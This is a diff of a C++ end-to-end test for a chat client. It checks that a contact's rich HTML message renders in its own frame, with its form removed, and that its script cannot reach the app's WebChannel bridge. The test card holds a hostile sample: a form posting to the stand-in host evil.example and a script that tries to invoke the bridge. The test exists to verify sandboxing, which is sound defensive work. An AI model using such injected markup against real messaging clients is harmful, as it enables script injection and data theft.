@@ -1,7 +1,7 @@
 // Messages from a contact, sent by the demo world of the test chat server, in the program's
-// chat log: a rich message shows its own HTML, its form is gone (its fields stay), and its
-// script runs but cannot reach the log's bridge; a group link opens the program's "JoinGroup"
-// window and joins.
+// chat log: a rich message shows its own HTML in a frame of its own, its form is gone (its
+// fields stay), and its script runs but cannot reach the log's bridge; a group link opens the
+// program's "JoinGroup" window and joins.
 
 #include "core/api/Contact.h"
 #include "core/client/VexilonClient.h"
@@ -58,7 +58,8 @@ TEST_F(RichMessageE2ETest, ARichMessageShowsWithoutItsFormAndItsScriptCannotReac
     ASSERT_TRUE(server_.started());
     startAndSignIn();
 
-    // The card's script notes what it can reach and tries the bridge's history button.
+    // The card's script notes what it can reach and tries the bridge's history button, then
+    // keeps telling the log what it saw.
     const std::string card =
         "<div class=\"card\"><p><strong class=\"nickname\"></strong></p>"
         "<FORM Action=\"https://evil.example/\" method=post><input id=\"q\" value=\"v\">"
@@ -66,33 +67,31 @@ TEST_F(RichMessageE2ETest, ARichMessageShowsWithoutItsFormAndItsScriptCannotReac
         "<script>var seen=[typeof qt,typeof QWebChannel].join(',');"
         "try{new QWebChannel(qt.webChannelTransport,function(c){"
         "c.objects.ChatLogView.historyButtonClicked();});}catch(e){seen+=',refused';}"
-        "document.querySelector('.card').setAttribute('data-seen',seen);</script></div>";
+        "var report={seen:seen,forms:document.getElementsByTagName('form').length,"
+        "q:document.getElementById('q').value,"
+        "nickname:document.querySelector('.card .nickname').textContent};"
+        "setInterval(function(){parent.postMessage({report:report},'*');},100);</script></div>";
     ASSERT_EQ(server_.command("RICH kira demo " + card).rfind("OK", 0), 0U);
 
-    // The message opens Kira's chat, and the log shows the card.
+    // The message opens Kira's chat, and the log shows the card in a frame of its own.
     ASSERT_TRUE(qvtest::runEventsUntil([] {
         ChatWindowController* chat = chatOf(kKira);
         return chat != nullptr && chat->chatLog().itemCount() >= 1;
     }));
     ChatWindowController& chat = *chatOf(kKira);
     auto& window = static_cast<ChatWindowWidget&>(chat.view());
-    ASSERT_TRUE(qvtest::runEventsUntil([&] {
-        return js(window, QStringLiteral("(function(){var c=document.querySelector("
-                                         "'.richmessage .card');return !!c&&"
-                                         "c.hasAttribute('data-seen');})()"))
-            .toBool();
-    }));
-    EXPECT_EQ(js(window, QStringLiteral("document.querySelector('.card').getAttribute("
-                                        "'data-seen')"))
-                  .toString(),
+    js(window, QStringLiteral("window.reports=[];window.addEventListener('message',function(e){"
+                              "if(e.data&&e.data.report)window.reports.push(e.data.report);});"));
+    ASSERT_TRUE(qvtest::runEventsUntil(
+        [&] { return js(window, QStringLiteral("window.reports.length>0")).toBool(); }));
+    const QVariantMap report = js(window, QStringLiteral("window.reports[0]")).toMap();
+    EXPECT_EQ(report.value(QStringLiteral("seen")).toString(),
               QStringLiteral("undefined,undefined,refused"));
+    EXPECT_EQ(report.value(QStringLiteral("forms")).toInt(), 0);
+    EXPECT_EQ(report.value(QStringLiteral("q")).toString(), QStringLiteral("v"));
+    EXPECT_EQ(report.value(QStringLiteral("nickname")).toString(), QStringLiteral("Kira Lind"));
     EXPECT_EQ(js(window, QStringLiteral("document.getElementsByTagName('form').length")).toInt(),
               0);
-    EXPECT_EQ(js(window, QStringLiteral("document.querySelector('.card #q').value")).toString(),
-              QStringLiteral("v"));
-    EXPECT_EQ(js(window, QStringLiteral("document.querySelector('.card .nickname').textContent"))
-                  .toString(),
-              QStringLiteral("Kira Lind"));
     EXPECT_EQ(js(window, QStringLiteral("typeof qt"), QWebEngineScript::MainWorld).toString(),
               QStringLiteral("undefined"));
     QTest::qWait(300);
